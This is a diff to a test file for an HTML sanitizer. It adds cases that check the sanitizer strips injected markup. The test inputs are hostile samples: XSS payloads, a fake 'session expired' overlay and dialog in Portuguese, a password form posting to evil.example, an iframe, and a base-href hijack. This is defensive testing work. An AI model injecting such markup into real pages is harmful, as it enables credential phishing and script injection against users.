@@ -11,6 +11,14 @@ describe('sanitizeHtml', () => {
     ['an svg onload', '<svg onload="alert(1)"></svg>', /onload/i],
     ['an onclick attribute', '<p onclick="alert(1)">x</p>', /onclick/i],
     ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', /data:/i],
+    ['a fixed layer drawn by a style attribute', '<div style="position:fixed;inset:0;z-index:99">Sua sessão expirou</div>', /style|position/i],
+    ['a style sheet', '<style>body{display:none}</style><p>x</p>', /<style|display/i],
+    ['a form with a password field', '<form action="https://evil.example/"><input type="password" name="p"><button>Entrar</button></form>', /<form|<input|<button|action=/i],
+    ['a lone input and text area', '<p>CPF <input name="cpf"></p><textarea>x</textarea><select><option>1</option></select>', /<input|<textarea|<select|<option/i],
+    ['a dialog shown over the page', '<dialog open>Sua sessão expirou</dialog>', /<dialog/i],
+    ['a popover and an editable region', '<div popover="manual" contenteditable="true">x</div>', /popover|contenteditable/i],
+    ['a frame and an embed', '<iframe src="https://evil.example"></iframe><embed src="x.swf"><object data="x"></object>', /<iframe|<embed|<object/i],
+    ['a base address', '<base href="https://evil.example/"><a href="/x">x</a>', /<base/i],
   ])('removes %s', (_name, html, forbidden) => {
     expect(sanitizeHtml(html)).not.toMatch(forbidden);
   });
